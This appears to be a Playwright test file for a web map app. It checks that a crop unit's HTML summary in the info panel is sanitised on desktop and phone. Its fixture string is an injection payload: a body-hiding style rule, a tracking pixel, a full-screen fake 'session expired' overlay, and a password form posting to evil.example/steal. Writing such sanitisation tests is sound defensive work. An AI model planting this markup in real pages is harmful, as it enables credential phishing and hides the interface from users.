// A server text shown as markup stays inside its box: the crop unit's summary in the map's
// info panel with a style sheet, an outside picture, an overlay and a password form in it.
import { test, expect, wholePage } from './fixtures';
import { openMap, outside, stationsShown, tapCropUnit } from './map-helpers';

const SUMMARY =
  '<br>Riepilogo<style>body{visibility:hidden!important}</style>' +
  '<img src="http://203.0.113.9/pixel.gif" alt="pixel">' +
  '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:#fff;color:#111">Sessione scaduta</div>' +
  '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Accedi</button></form>' +
  '<br><b>Vite</b> - <span style="color:#b00020">Rischio infezione</span>';

for (const phone of [false, true]) {
  test.describe(phone ? 'on a phone' : 'on a desktop', () => {
    test.use({ phone });

    test('the summary keeps its formatting and none of the sheet, the picture, the overlay or the form', async ({ page, server }) => {
      const off = outside(page, server);
      server.setReply('getDashDataMap', null, { catalog: [{ elevazione: '12', is: '1201', ns: 'Valverde', data: [], content: SUMMARY }] });
      await openMap(page, server);
      await stationsShown(page);
      await tapCropUnit(page, '40');
      const summary = page.locator('#boxinfo .map-info-summary');
      await expect(summary).toContainText('Riepilogo');
      // The app stays seen, and nothing of the text covers it or asks for a password.
      expect(await page.evaluate(() => getComputedStyle(document.body).visibility)).toBe('visible');
      await expect(page.locator('#boxinfo style, #boxinfo img, #boxinfo form, #boxinfo input, #boxinfo button')).toHaveCount(0);
      await expect(page.locator('#overlay')).toHaveCount(0);
      const box = summary.locator('div', { hasText: 'Sessione scaduta' });
      expect(await box.evaluate((d) => getComputedStyle(d).position)).toBe('static');
      await expect(summary.locator('b')).toHaveText('Vite');
      await expect(summary.locator('span', { hasText: 'Rischio infezione' })).toHaveCSS('color', 'rgb(176, 0, 32)');
      await expect(page.locator('#btnOptions')).toBeVisible();
      if (phone) await wholePage(page, test.info().outputPath('summary-phone.png'));
      // The outside picture was never asked for.
      expect(off.filter((u) => u.includes('203.0.113.9') || u.includes('evil.example'))).toEqual([]);
    });
  });
}
